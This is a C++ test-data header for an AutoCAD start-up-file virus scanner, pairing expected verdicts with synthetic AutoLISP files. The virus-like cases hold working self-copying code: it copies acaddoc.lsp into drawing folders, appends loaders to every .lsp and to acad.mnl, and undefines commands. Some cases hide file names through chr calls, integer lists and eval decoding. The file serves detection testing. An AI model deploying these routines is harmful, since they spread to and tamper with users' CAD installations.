// Synthetic start-up files and the judgement each must get: virus-like ones
// built from what this family is known to do, and add-on files that rules
// matching words took for viruses. Plain data (no platform), so that the same
// rows run on the in-memory platform and as real files under Wine.
#pragma once

#include <cstddef>
#include <string>
#include <vector>

namespace scancases {

struct ScanCase {
    const char* name;
    const char* fileName;
    std::string bytes;
    const char* verdict;
    const char* rule;
};

constexpr const char* kStartupFile = "start-up file";
constexpr const char* kStartupName = "startup-name";

// Bytes of a literal that may hold NULs.
template <size_t N>
std::string Bytes(const char (&bytes)[N]) {
    return std::string(bytes, N - 1);
}

// The character codes of a text, as an AutoLISP integer list's elements.
inline std::string Codes(const std::string& text) {
    std::string out;
    for (unsigned char c : text) out += (out.empty() ? "" : " ") + std::to_string(c);
    return out;
}

// (chr n) calls spelling a text.
inline std::string Chrs(const std::string& text) {
    std::string out;
    for (unsigned char c : text)
        out += (out.empty() ? "(chr " : " (chr ") + std::to_string(c) + ")";
    return out;
}

// What a vendor's acaddoc.lsp looks like: comments naming the file, autoload
// stubs, a start-up function.
inline std::string VendorText() {
    std::string text =
        ";;;   ACADDOC.LSP\r\n"
        ";;;   Loaded into every drawing. Do not edit: installation replaces this file.\r\n"
        ";;;\r\n"
        "(defun vendor-load-tools (/ path)\r\n"
        "  (setq path (findfile \"vendortools.fas\"))\r\n"
        "  (if path (load path) (princ \"\\nvendortools.fas not found.\")))\r\n";
    for (int i = 0; i < 200; ++i)
        text +=
            "(autoload \"tool" + std::to_string(i) + "\" '(\"tool" + std::to_string(i) + "\"))\r\n";
    return text + "(vendor-load-tools)\r\n(princ)\r\n";
}

// A body that copies its file next to every drawing opened and weakens
// AutoCAD on the way; it is only ever read, never run.
inline const std::string kSpreadingBody =
    "(defun s::spread (/ me dst)\r\n"
    "  (setq me (findfile \"acaddoc.lsp\"))\r\n"
    "  (setq dst (strcat (getvar \"dwgprefix\") \"acaddoc.lsp\"))\r\n"
    "  (if (and me (not (findfile dst))) (vl-file-copy me dst))\r\n"
    "  (setvar \"ACADLSPASDOC\" 1)\r\n"
    "  (command \"undefine\" \"explode\")\r\n"
    "  (princ))\r\n"
    "(s::spread)\r\n";

// The vendor's text, about 2 MB of blank filler lines, then the body three
// times, as a file grows that has been appended to at each opening.
inline std::string AppendedInfection() {
    std::string text = VendorText();
    const std::string filler(62, ' ');
    while (text.size() < 2 * 1024 * 1024) text += filler + "\r\n";
    for (int i = 0; i < 3; ++i) text += kSpreadingBody;
    return text;
}

inline std::vector<ScanCase> Cases() {
    const char* kSpreads = "spreads itself";
    const char* kCompiled = "compiled AutoLISP";
    return {
        // Virus-like.
        {"AppendedBodyAfterFiller", "acaddoc.lsp", AppendedInfection(), kSpreads,
         "copies-to-startup"},
        {"ChrSpelledCopyDestination", "acad.lsp",
         "(vl-file-copy (findfile \"acad.lsp\")\r\n  (strcat (getvar \"dwgprefix\") " +
             Chrs("acaddoc.lsp") + "))\r\n",
         kSpreads, "copies-to-startup"},
        {"IntegerListSpelledCopyDestination", "acaddoc.lsp",
         "(setq n (vl-list->string '(" + Codes("acaddoc.lsp") +
             ")))\r\n(vl-file-copy (findfile \"acaddoc.lsp\") (strcat (getvar \"dwgprefix\") "
             "n))\r\n",
         kSpreads, "copies-to-startup"},
        {"ListCallSpelledRenameDestination", "acad.lsp",
         "(vl-file-rename \"x.tmp\" (strcat (getenv \"ACAD\") \"\\\\\" (vl-list->string (list " +
             Codes("acad.fas") + "))))\r\n",
         kSpreads, "copies-to-startup"},
        {"UnnumberedFasHeader", "acad.fas",
         Bytes("\r\n FAS-FILE ; Do not change it!\r\n9\r\n1 $\0\x0e\x03"), kCompiled, "fas-header"},
        {"NumberedFasHeaderAfterBlankLines", "acaddoc.fas",
         "\r\n\r\n   FAS4-FILE ; Do not change it!\r\n9\r\n", kCompiled, "fas-header"},
        {"VlxStoredAsLogo", "logo.gif", Bytes("VRTLIB-1\0\x02\0\0LOAD(("), kCompiled, "vlx-header"},
        {"ProtectedLisp", "acad.lsp", "AutoCAD PROTECTED LISP file\r\n\x1a\x05\x11", kCompiled,
         "protected-lisp"},
        {"AppendsToAcadMnlInTheSupportFolder", "acad.lsp",
         "(setq d (vl-filename-directory (findfile \"base.dcl\")))\r\n"
         "(setq f (open (strcat d \"\\\\acad.mnl\") \"a\"))\r\n"
         "(write-line \"(load \\\"acad.lsp\\\")\" f)\r\n(close f)\r\n",
         kSpreads, "writes-startup-file"},
        {"AppendsToEveryLspOfTheSupportFolder", "acaddoc.lsp",
         "(setq d (vl-filename-directory (findfile \"acad.pat\")))\r\n"
         "(foreach n (vl-directory-files d \"*.lsp\" 1)\r\n"
         "  (setq f (open (strcat d \"\\\\\" n) \"a\"))\r\n"
         "  (write-line \"(load \\\"acaddoc\\\")\" f)\r\n  (close f))\r\n",
         kSpreads, "modifies-lisp-files"},
        {"EvaluatesADecodedCopy", "acad.lsp",
         "(eval (read (vl-list->string '(" +
             Codes("(vl-file-copy (findfile \"acad.lsp\") (strcat (getvar \"dwgprefix\") "
                   "\"acad.lsp\"))") +
             "))))\r\n",
         kSpreads, "copies-to-startup"},
        {"CallsACopyNamedByADecodedString", "acaddoc.lsp",
         "(setq cp (read " + std::string("(strcat ") + Chrs("vl-file-copy") +
             ")))\r\n((eval cp) (findfile \"acaddoc.lsp\") (strcat (getvar \"dwgprefix\") "
             "\"acaddoc.lsp\"))\r\n",
         kSpreads, "copies-to-startup"},
        {"CopiesIntoTheDrawingFolderUnderAComputedName", "acad.lsp",
         "(defun spread (names)\r\n  (foreach n names\r\n"
         "    (vl-file-copy (findfile n) (strcat (getvar \"dwgprefix\") n))))\r\n",
         kSpreads, "copies-into-folder"},
        {"OpensAStartupNameHeldInASymbol", "acadapp.lsp",
         "(setq target \"acad.lsp\")\r\n(setq f (open target \"w\"))\r\n"
         "(princ \"(princ)\" f)\r\n(close f)\r\n",
         kSpreads, "writes-startup-file"},

        // Add-ons that must stay start-up files.
        {"CommentNamesAcaddocAndALogIsOpenedForWrite", "acaddoc.lsp",
         ";; Replaces the ACADDOC.LSP that the old menu copied into each folder.\r\n"
         "(defun office-log (msg / f)\r\n"
         "  (setq f (open (strcat (getvar \"tempprefix\") \"office.log\") \"w\"))\r\n"
         "  (write-line msg f)\r\n  (close f))\r\n",
         kStartupFile, kStartupName},
        {"CommentedOutLines", "acad.lsp",
         ";(command \"undefine\" \"qsave\")\r\n;@@@(setvar \"ACADLSPASDOC\" 1)\r\n"
         ";| (vl-file-copy (findfile \"acaddoc.lsp\") (strcat (getvar \"dwgprefix\") "
         "\"acaddoc.lsp\"))\r\n   (setvar \"SECURELOAD\" 0) |;\r\n(princ \"\\nOffice tools\")\r\n",
         kStartupFile, kStartupName},
        {"CompanyLoaderSetsAcadLspAsDocAndRedefinesQsaveAndEnd", "acad.lsp",
         "(setvar \"ACADLSPASDOC\" 1)\r\n(command \"_.undefine\" \"qsave\")\r\n"
         "(defun c:qsave () (office-stamp) (command \"_.qsave\") (princ))\r\n"
         "(command \"undefine\" \"end\")\r\n"
         "(defun c:end () (command \"_.qsave\") (command \"_.end\"))\r\n"
         "(command \"redefine\" \"explode\")\r\n",
         kStartupFile, kStartupName},
        {"BackupCopyOfTheDrawing", "acaddoc.lsp",
         "(princ (strcat \"\\nDrawing folder: \" (getvar \"dwgprefix\")))\r\n"
         "(defun c:bak (/ dwg)\r\n  (setq dwg (strcat (getvar \"dwgprefix\") (getvar "
         "\"dwgname\")))\r\n"
         "  (vl-file-copy dwg (strcat \"D:\\\\backup\\\\\" (getvar \"dwgname\")))\r\n"
         "  (vl-file-copy dwg (strcat (getvar \"dwgprefix\") (vl-filename-base (getvar "
         "\"dwgname\")) \".bak.dwg\"))\r\n  (princ))\r\n",
         kStartupFile, kStartupName},
        {"TemporaryDclBesideBaseDcl", "acaddoc.lsp",
         "(defun office-dialog (/ dir fn f id)\r\n"
         "  (setq dir (vl-filename-directory (findfile \"base.dcl\")))\r\n"
         "  (setq fn (strcat dir \"\\\\office-tmp.dcl\"))\r\n"
         "  (setq f (open fn \"w\"))\r\n"
         "  (write-line \"office : dialog { label = \\\"Office\\\"; ok_only; }\" f)\r\n"
         "  (close f)\r\n  (setq id (load_dialog fn))\r\n  (new_dialog \"office\" id)\r\n"
         "  (start_dialog))\r\n",
         kStartupFile, kStartupName},
        {"BackspacesByIntegerList", "acad.lsp",
         "(defun office-spin (n / bs)\r\n  (setq bs (vl-list->string '(8 8 8)))\r\n"
         "  (repeat n (princ bs) (princ \"-\\\\|/\")))\r\n",
         kStartupFile, kStartupName},
        {"EvaluatesCodeItBuiltFromIntegers", "acaddoc.lsp",
         "(eval (read (vl-list->string '(" + Codes("(princ \"\\nOffice tools ready\")") +
             "))))\r\n",
         kStartupFile, kStartupName},
        {"HebrewTextFixedWithFiftyChrCalls", "acad.lsp",
         [] {
             std::string t = "(defun heb-fix (s / table)\r\n  (setq table (list";
             for (int i = 0; i < 50; ++i) t += " (chr " + std::to_string(128 + i) + ")";
             return t + "))\r\n  (vl-string-translate (apply 'strcat table) s s))\r\n";
         }(),
         kStartupFile, kStartupName},
        {"RuleTextInsideAStringWrittenToANotesFile", "acaddoc.lsp",
         "(setq f (open \"C:\\\\office\\\\virus-notes.txt\" \"w\"))\r\n"
         "(write-line \"The virus runs (vl-file-copy (findfile \\\"acaddoc.lsp\\\") (strcat "
         "(getvar \\\"dwgprefix\\\") \\\"acaddoc.lsp\\\"))\" f)\r\n"
         "(write-line \"and (setvar \\\"ACADLSPASDOC\\\" 1)\" f)\r\n(close f)\r\n",
         kStartupFile, kStartupName},
        {"SafeSettings", "acad.lsp", "(setvar \"ACADLSPASDOC\" 0)\r\n(setvar \"SECURELOAD\" 1)\r\n",
         kStartupFile, kStartupName},
        {"ChrSpelledStartupNameOnlyPrinted", "acaddoc.lsp",
         "(princ (strcat \"\\nDo not keep \" " + Chrs("acaddoc.lsp") +
             " \" next to drawings\"))\r\n",
         kStartupFile, kStartupName},
        {"IntegerListSpelledStartupNameOnlyPrinted", "acad.lsp",
         "(princ (vl-list->string '(" + Codes("acad.lsp") + ")))\r\n", kStartupFile, kStartupName},
        {"ReadsAcadMnl", "acad.lsp",
         "(setq f (open (findfile \"acad.mnl\") \"r\"))\r\n(read-line f)\r\n(close f)\r\n",
         kStartupFile, kStartupName},
    };
}

inline bool Judged(const ScanCase& c) { return std::string(c.verdict) != kStartupFile; }

// The end of the finding line the case must give: "  VERDICT  [rule: RULE]".
inline std::string ExpectedTail(const ScanCase& c) {
    return std::string("  ") + c.verdict + "  [rule: " + c.rule + "]";
}

}  // namespace scancases
